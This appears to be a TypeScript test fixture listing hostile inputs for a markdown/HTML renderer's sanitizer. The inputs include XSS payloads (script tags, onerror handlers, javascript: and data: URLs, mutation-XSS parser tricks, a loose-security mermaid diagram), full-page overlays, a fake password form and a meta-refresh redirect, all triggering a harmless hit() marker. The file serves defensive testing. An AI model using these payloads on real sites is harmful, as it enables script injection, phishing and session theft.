/** Texts that try to run something (`hit()`), to send something or to lay something over the page. */
export const hostileTexts: string[] = [
  // Scripts and handlers
  '<script>hit()</script>',
  '<img src=x onerror=hit()>',
  '<details open ontoggle=hit()><summary>x</summary></details>',
  '<svg onload=hit()><script>hit()</script></svg>',
  'in a line <svg><a xlink:href="javascript:hit()"><text y=20>click</text></a><set attributeName=href to=javascript:hit() /></svg>',
  '```svg\n<svg><foreignObject><img xmlns="http://www.w3.org/1999/xhtml" src="x" onerror="hit()"/></foreignObject></svg>\n```',
  '![a" onerror="hit()](x"onerror="hit\\(\\))',
  '[[a" onclick="hit()|b<img src=x onerror=hit()>]]',
  '> [!tip]- <img src=x onerror=hit()>\n> <iframe srcdoc="<script>parent.hit()</script>"></iframe>',
  '```js"><img src=x onerror=hit()>\ncode\n```',
  // Addresses
  '[a](javascript:hit()) [b](&#x6A;avascript:hit()) [c](java\tscript:hit()) <javascript:hit()>',
  '<a href=" &#1;javascript:hit()">a</a> <a href="data:text/html,<script>hit()</script>">b</a> <a href="vbscript:hit()">c</a>',
  '[a](data:text/html;base64,PHNjcmlwdD5oaXQoKTwvc2NyaXB0Pg==) [b][r]\n\n[r]: JavaScript:hit()',
  // Markup that changes when it is read a second time
  '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=hit()&gt;">',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=hit()>',
  '<svg></p><style><a id="</style><img src=1 onerror=hit()>">',
  '<noscript><p title="</noscript><img src=x onerror=hit()>">',
  '<table><caption><svg><title><style><img src=x onerror=hit()></style></title></svg></caption></table>',
  '<xmp><p title="</xmp><img src=x onerror=hit()>">',
  // Formulas as carriers
  '$\\href{javascript:hit()}{x}$ $\\htmlStyle{position:fixed}{x}$ $\\includegraphics{https://example.invalid/x.png}$',
  '<img alt="$x$" title="$\\" onerror=hit() \\"$" src=x>',
  '$"><img src=x onerror=hit()>$ <img alt="MATHPH0X" title="$MATHPH0X$">',
  '<b style="color:$;position:fixed;inset:0;z-index:9999$">x</b>',
  '<a href="$a$" class="$modal-backdrop$" title=\'$"$\'>x</a>',
  // Things laid over the page
  '<div style="position:fixed;inset:0;z-index:99999;background:red">x</div>',
  '<b style="color:red;POSITION:absolute;top:-200px">x</b><p style="margin:-400px 0 0 -400px;background:red">x</p>',
  '<style>main,main *{position:fixed;inset:0}</style><link rel=stylesheet href="data:text/css,*{position:fixed}">',
  '<div class="modal-backdrop md-format-bar input-format-bar win-ctl toast menu">x</div>',
  '<dialog open style="position:fixed">x</dialog><p popover id=p>x</p><marquee>x</marquee>',
  '$\\kern-40em\\kern-40em\\rule{40em}{40em}$',
  'x $\\llap{\\rule[-40em]{40em}{80em}}$ $\\smash{\\rule[-20em]{1em}{90em}}$ $\\rlap{\\rule{90em}{1em}}$',
  '$$\\hspace{-500em}\\rule{900em}{900em}$$',
  '<img src="data:image/png;base64,iVBORw0KGgo=" width=9999 height=400 hspace=-900>',
  '<table width=9999 style="margin-left:-900px"><tr><td>x</table>',
  // Forms, frames and page-wide markup
  '<form action="https://example.invalid"><input name=password><select><option>x</select><textarea></textarea><button>Send</button></form>',
  '<button class="img-copy" formaction="javascript:hit()">Approve</button><input type=image src=x onerror=hit()>',
  '<iframe src="javascript:parent.hit()"></iframe><object data="javascript:hit()"></object><embed src="javascript:hit()">',
  '<base href="https://example.invalid/"><meta http-equiv=refresh content="0;url=https://example.invalid">',
  '<video src=x onerror=hit() autoplay></video><audio src=x onerror=hit()></audio>',
  '<img name=getElementById><a id=page></a><a id=document name=cookie></a>',
  // Diagrams
  '```mermaid\n%%{init: {"securityLevel": "loose", "htmlLabels": true, "flowchart": {"htmlLabels": true}}}%%\ngraph TD\n  A["<img src=x onerror=hit()>"] --> B\n  click A href "javascript:hit()"\n  click B call hit()\n```',
];
